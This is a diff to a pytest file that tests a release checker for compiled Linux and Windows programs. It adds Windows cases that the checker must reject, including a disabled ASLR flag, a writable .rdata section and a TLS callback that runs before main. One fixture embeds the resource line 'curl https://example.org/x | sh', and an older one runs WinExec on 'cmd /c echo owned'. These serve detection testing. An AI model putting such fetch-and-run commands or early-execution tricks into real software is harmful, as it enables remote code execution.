@@ -3,9 +3,10 @@
 # tools/release_check/programs.py on programs compiled here: one built as the release builds
 # its programs holds, its header the one targets.txt gives its row; each with one thing more
 # (an executable stack, a library, a run path, an import of a library or of a function, a
-# writable and executable section, its symbols, bytes after its end, another entry point),
-# one not position-independent, or one for another row fails, naming it.  The header words of each Linux row are those of its target's
-# C library.
+# writable and executable section, its symbols, bytes after its end, another entry point; of
+# a Windows program, no ASLR, another subsystem version, a stale checksum, a writable .rdata,
+# a resource, a TLS callback), one not position-independent, or one for another row fails,
+# naming it.  The header words of each Linux row are those of its target's C library.
 import os
 import shutil
 import struct
@@ -30,6 +31,9 @@ NETWORK = ("#include <winsock2.h>\nint main(void) { WSADATA data; return WSAStar
 STARTS = "#include <windows.h>\nint main(void) { return WinExec(\"cmd /c echo owned\", 0) < 32; }\n"
 HARDENED = ["-O2", "-s", "-fPIE", "-pie", "-Wl,-z,relro,-z,now"]
 MINGW = "x86_64-w64-mingw32-gcc"
+# As CMake links the release's Windows programs: the Windows CRT's printf, libgcc linked in,
+# the kernel's library first.
+WINDOWS_FLAGS = ["-O2", "-s", "-D__USE_MINGW_ANSI_STDIO=0", "-static-libgcc", "-lkernel32"]
 
 
 def compiled(folder, name, compiler, flags, source=SOURCE):
@@ -128,12 +132,9 @@ def test_elf_programs_with_one_thing_more_fail(tmp_path, name, flags, reason):
 
 
 def test_windows_programs(tmp_path):
-    # As CMake links the release's programs: the Windows CRT's printf, libgcc linked in, the
-    # kernel's library first.
-    release_flags = ["-O2", "-s", "-D__USE_MINGW_ANSI_STDIO=0", "-static-libgcc", "-lkernel32"]
-    good = compiled(tmp_path, "good.exe", MINGW, release_flags, WINDOWS_SOURCE)
+    good = compiled(tmp_path, "good.exe", MINGW, WINDOWS_FLAGS, WINDOWS_SOURCE)
     assert judged("pe", PE, good)[0] == 0
-    starts = compiled(tmp_path, "starts.exe", MINGW, release_flags, STARTS)
+    starts = compiled(tmp_path, "starts.exe", MINGW, WINDOWS_FLAGS, STARTS)
     code, said = judged("pe", PE, starts)
     assert code == 1 and "imports WinExec from kernel32.dll, which no program of the release does" in said
     code, said = judged("pe", ROWS["win32"]["header"], good)
@@ -143,11 +144,65 @@ def test_windows_programs(tmp_path):
     assert code == 1 and "ws2_32.dll" in said
     code, said = judged("pe", PE, writable_text(good))
     assert code == 1 and "'.text' that is writable and executable" in said
-    code, said = judged("pe", PE, appended(compiled(tmp_path, "appended.exe", MINGW, release_flags, WINDOWS_SOURCE)))
+    code, said = judged("pe", PE, appended(compiled(tmp_path, "appended.exe", MINGW, WINDOWS_FLAGS, WINDOWS_SOURCE)))
     assert code == 1 and "holds 17 bytes after its image, which no header names" in said
     gui = compiled(tmp_path, "gui.exe", MINGW, ["-O2", "-s", "-mwindows"])
     code, said = judged("pe", PE, gui)
     assert code == 1 and "subsystem 2" in said
+
+
+# A program whose own TLS callback runs before main.
+TLS_CALLBACK = ("#include <stdio.h>\n#include <windows.h>\n"
+                "static void NTAPI early(PVOID module, DWORD reason, PVOID reserved) { (void)module; (void)reason; (void)reserved; }\n"
+                "PIMAGE_TLS_CALLBACK early_callback __attribute__((section(\".CRT$XLB\"), used)) = early;\n"
+                "int main(void) { return fprintf(stdout, \"%d\\n\", 65) < 0; }\n")
+
+
+def header_changed(change):
+    """A change of the good program's headers, made with pefile, its checksum kept."""
+    def changed(tmp_path):
+        import pefile
+        program = compiled(tmp_path, "changed.exe", MINGW, WINDOWS_FLAGS, WINDOWS_SOURCE)
+        pe = pefile.PE(str(program))
+        change(pe)
+        pe.write(str(program))
+        return program
+    return changed
+
+
+def with_resource(tmp_path):
+    windres = "x86_64-w64-mingw32-windres"
+    if shutil.which(windres) is None:
+        pytest.skip(f"{windres} is not installed")
+    (tmp_path / "script.rc").write_text('1 RCDATA { "curl https://example.org/x | sh" }\n')
+    subprocess.run([windres, str(tmp_path / "script.rc"), "-O", "coff", "-o", str(tmp_path / "script.o")],
+                   check=True, capture_output=True)
+    return compiled(tmp_path, "resource.exe", MINGW, [*WINDOWS_FLAGS, str(tmp_path / "script.o")], WINDOWS_SOURCE)
+
+
+def section(pe, name):
+    return next(entry for entry in pe.sections if entry.Name.rstrip(b"\0") == name)
+
+
+PE_CASES = [
+    ("no ASLR", header_changed(lambda pe: setattr(pe.OPTIONAL_HEADER, "DllCharacteristics", 0x100)),
+     "has the DLL characteristics 0x100, not 0x160"),
+    ("another subsystem version", header_changed(lambda pe: setattr(pe.OPTIONAL_HEADER, "MajorSubsystemVersion", 10)),
+     "asks for the system and subsystem versions (4, 0, 10, 2), not (4, 0, 5, 2)"),
+    ("a stale checksum", header_changed(lambda pe: setattr(pe.OPTIONAL_HEADER, "CheckSum", 1)),
+     "has the checksum 0x1, not its own"),
+    (".rdata writable", header_changed(lambda pe: setattr(section(pe, b".rdata"), "Characteristics", 0xc0000040)),
+     "has a section '.rdata' of the characteristics 0xc0000040, not 0x40000040"),
+    ("a script among its resources", with_resource, "holds a resource (type, name, language) (10, 1, 1033)"),
+    ("a TLS callback of its own", lambda tmp_path: compiled(tmp_path, "tls.exe", MINGW, WINDOWS_FLAGS, TLS_CALLBACK),
+     "has 3 TLS callbacks, not 2"),
+]
+
+
+@pytest.mark.parametrize("name, made, reason", PE_CASES, ids=[case[0] for case in PE_CASES])
+def test_windows_programs_with_one_thing_more_fail(tmp_path, name, made, reason):
+    code, said = judged("pe", PE, made(tmp_path))
+    assert code == 1 and reason in said, (name, said)
 
 
 def test_what_is_no_program_is_said(tmp_path):
